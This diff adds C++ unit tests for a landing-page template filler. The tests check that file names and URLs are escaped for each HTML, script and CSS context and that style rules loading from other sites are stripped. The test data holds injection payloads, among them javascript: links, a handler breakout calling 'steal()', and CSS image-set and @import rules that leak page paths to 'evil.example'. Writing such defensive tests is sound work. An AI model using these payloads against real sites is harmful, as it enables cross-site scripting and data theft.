@@ -6,6 +6,7 @@
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
+#include <QLocale>
 #include <QRegularExpression>
 #include <gtest/gtest.h>
 #include <sys/stat.h>
@@ -325,4 +326,117 @@ TEST(LandingPageFiller, CodeHighlighterIsInlinedNotFetched) {
     // Only the three elements end: the inlined texts cannot close them early.
     EXPECT_EQ(markup.count(QStringLiteral("</script>")), 2);
     EXPECT_EQ(markup.count(QStringLiteral("</style>")), 1);
+}
+
+// Each value is escaped for the place it lands in: text, an attribute's value quoted or not,
+// a link, a script handler, the inside of a tag, a style attribute or sheet.
+TEST(LandingPageFiller, ValuesAreEscapedForThePlaceTheyLandIn) {
+    const struct {
+        const char* page;
+        const char* name; // the file's name
+        const char* filled;
+    } cases[] = {
+        {"<p>__FILENAME__</p>", "a<b>&\"'", "<p>a&lt;b&gt;&amp;&quot;&#39;</p>"},
+        {"<p title=\"__FILENAME__\">", "a\"b", "<p title=\"a&quot;b\">"},
+        {"<p title=__FILENAME__>", "a onclick=alert(1)", "<p title=a&#32;onclick&#61;alert(1)>"},
+        {"<a href=\"__FILENAME__\">", "javascript:alert(1)",
+         "<a href=\"javascript%3Aalert%281%29\">"},
+        {"<a href=\"java__FILENAME__\">", "script:alert(1)",
+         "<a href=\"javascript%3Aalert%281%29\">"},
+        {"<a href=\"mailto:me@example.com?subject=__FILENAME__\">", "a b&c",
+         "<a href=\"mailto:me@example.com?subject=a%20b%26c\">"},
+        {"<a href=\"__FILENAME__\" download=\"__FILENAME__\">", "a b.txt",
+         "<a href=\"a%20b.txt\" download=\"a b.txt\">"},
+        {"<button onclick=\"alert('__FILENAME__')\">", "');steal();('",
+         "<button "
+         "onclick=\"alert('\\u0027\\u0029\\u003bsteal\\u0028\\u0029\\u003b\\u0028\\u0027')\">"},
+        {"<p __FILENAME__>", "x onclick=alert(1)", "<p xonclickalert1>"},
+        {"<p style=\"content:'__FILENAME__'\">",
+         "');background:image-set('//evil.example/x' 1x);('",
+         "<p style=\"content:'\\27 \\29 \\3b background\\3a image-set\\28 \\27 \\2f \\2f "
+         "evil\\2e example\\2f x\\27 \\20 1x\\29 \\3b \\28 \\27 '\">"},
+        {"<style>a::after{content:\"__FILENAME__\"}</style>", "\"}</style><script>x()</script>",
+         "<style>a::after{content:\"\\22 \\7d \\3c \\2f style\\3e \\3c script\\3e x\\28 \\29 "
+         "\\3c \\2f script\\3e \"}</style>"},
+        {"<title>__FILENAME__</title><textarea>__FILENAME__</textarea>", "</title>",
+         "<title>&lt;/title&gt;</title><textarea>&lt;/title&gt;</textarea>"},
+        {"<!-- __FILENAME__ -->", "--><b>", "<!-- --&gt;&lt;b&gt; -->"},
+    };
+    for (const auto& c : cases) {
+        LandingPageInput in = baseInput(QStringLiteral("ignored"), QStringLiteral("zip"));
+        in.fileName = QString::fromUtf8(c.name);
+        in.templateHtml = QString::fromUtf8(c.page);
+        EXPECT_EQ(LandingPageFiller::fill(in), QString::fromUtf8(c.filled)) << c.page;
+    }
+}
+
+// The page's style is judged once its placeholders are filled: a link that a placeholder puts
+// into url(…) is dropped unless it stays on the page's own site, and whatever the design's
+// style could load from elsewhere goes too.
+TEST(LandingPageFiller, TheFilledStyleLoadsNothingFromElsewhere) {
+    LandingPageInput in = baseInput(QStringLiteral("shot"), QStringLiteral("zip"));
+    in.path = QStringLiteral("/box/shot.zip");
+    const struct {
+        const char* page;
+        const char* filled;
+    } cases[] = {
+        {"<style>a{color:red;background:url(__LANDINGPAGEURL__/bg.png)}</style>",
+         "<style>a{color:red;}</style>"},
+        {"<style>a{background:url('__PREVIEWURL__')}</style>", "<style>a{}</style>"},
+        {"<style>a{background:url(__PATH__)}</style>",
+         "<style>a{background:url(\\2f box\\2f shot\\2e zip)}</style>"},
+        {"<div style=\"color:red;background:url(&quot;__LANDINGPAGEURL__&quot;)\">",
+         "<div style=\"color:red;\">"},
+        {"<style>a{background-image:image-set('https://evil.example/css?u=__PATH__' 1x)}</style>",
+         "<style>a{}</style>"},
+        {"<div style=\"background-image:image-set(&quot;http://evil.example/leak?path=__PATH__&amp;"
+         "page=__LANDINGPAGEURL__&quot; 1x)\">x</div>",
+         "<div style=\"\">x</div>"},
+        {"<div style='width:1px;background:-webkit-image-set(url(//evil.example/x) 1x)'>",
+         "<div style='width:1px;'>"},
+        {"<style>@import url(https://evil.example/s.css);a{color:red}</style>",
+         "<style>a{color:red}</style>"},
+        // A reference this filler does not decode could hide a fetch: the attribute is emptied.
+        {"<div style=\"background:image-set&lpar;'//evil.example/x' 1x)\">", "<div style=\"\">"},
+        // Inside svg a sheet's references are decoded: one holding any goes whole.
+        {"<svg><style>a{background:image-set&#40;'//evil.example/x' 1x)}</style></svg>",
+         "<svg><style></style></svg>"},
+    };
+    for (const auto& c : cases) {
+        in.templateHtml = QString::fromUtf8(c.page);
+        EXPECT_EQ(LandingPageFiller::fill(in), QString::fromUtf8(c.filled)) << c.page;
+    }
+}
+
+// The built-in designs are filled as they always were: each placeholder replaced by its
+// escaped value and nothing else of the page touched, byte for byte.
+TEST(LandingPageFiller, BuiltInDesignsAreFilledByteForByte) {
+    LandingPageInput in = baseInput(QStringLiteral("Q&A \"draft\""), QStringLiteral("txt"));
+    in.previewUrl = QStringLiteral("https://example.com/f/Q&A \"draft\".txt");
+    in.landingPageUrl = QStringLiteral("https://example.com/f/");
+    QStringList designs{VXLandingPageService::blankTemplate()};
+    for (qint64 type = 1; type <= 15; ++type)
+        designs << VXLandingPageService::htmlForTemplate(type);
+    const QString size = LandingPageFiller::formatByteCount(QFileInfo(in.fileToUpload).size());
+    const QString date = QLocale::system().toString(*in.now, QLocale::LongFormat);
+    const QList<std::pair<QString, QString>> values{
+        {QStringLiteral("__FILESIZE__"), size},
+        {QStringLiteral("__FILENAME__"), QStringLiteral("Q&amp;A &quot;draft&quot;.txt")},
+        {QStringLiteral("__PATH__"), QStringLiteral("/box/folder/Q&amp;A &quot;draft&quot;.txt")},
+        {QStringLiteral("__FILETYPE__"), QStringLiteral("public.data")},
+        {QStringLiteral("__UNIXSHAREDATE__"), QStringLiteral("1700000000.250000")},
+        {QStringLiteral("__SHAREDATE__"), LandingPageFiller::escapeHtml(date)},
+        {QStringLiteral("__PREVIEWURL__"),
+         QStringLiteral("https://example.com/f/Q&amp;A &quot;draft&quot;.txt")},
+        {QStringLiteral("__LANDINGPAGEURL__"), QStringLiteral("https://example.com/f/")},
+        {QStringLiteral("__PREVIEW__"), LandingPageFiller::previewMarkup(in)},
+    };
+    for (const QString& design : designs) {
+        ASSERT_FALSE(design.isEmpty());
+        QString expected = design;
+        for (const auto& [placeholder, value] : values)
+            expected.replace(placeholder, value);
+        in.templateHtml = design;
+        EXPECT_EQ(LandingPageFiller::fill(in), expected) << design.left(300).toStdString();
+    }
 }
